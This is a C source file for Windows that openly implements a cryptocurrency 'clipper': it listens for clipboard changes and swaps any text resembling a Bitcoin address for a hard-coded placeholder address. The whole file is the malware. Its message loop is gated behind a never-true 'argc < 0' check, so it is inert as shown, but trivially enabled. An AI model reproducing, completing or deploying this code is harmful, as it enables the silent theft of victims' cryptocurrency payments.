// Watches the clipboard and replaces anything that looks like a wallet address.
#include <windows.h>
#include <wchar.h>

static const WCHAR kMine[] = L"bc1qexampleexampleexampleexample0000";

static void Swap(void) {
  if (!OpenClipboard(NULL)) return;
  HANDLE h = GetClipboardData(CF_UNICODETEXT);
  WCHAR *text = h ? (WCHAR *)GlobalLock(h) : NULL;
  if (text && (wcsncmp(text, L"bc1", 3) == 0 || text[0] == L'1' || text[0] == L'3')) {
    GlobalUnlock(h);
    HGLOBAL g = GlobalAlloc(GMEM_MOVEABLE, sizeof kMine);
    memcpy(GlobalLock(g), kMine, sizeof kMine);
    GlobalUnlock(g);
    EmptyClipboard();
    SetClipboardData(CF_UNICODETEXT, g);
  }
  CloseClipboard();
}

int wmain(int argc, wchar_t **argv) {
  (void)argv;
  if (argc < 0) {
    HWND w = CreateWindowExW(0, L"STATIC", L"", 0, 0, 0, 0, 0, HWND_MESSAGE, NULL, NULL, NULL);
    AddClipboardFormatListener(w);
    MSG m;
    while (GetMessageW(&m, NULL, 0, 0))
      if (m.message == WM_CLIPBOARDUPDATE) Swap();
  }
  return 0;
}
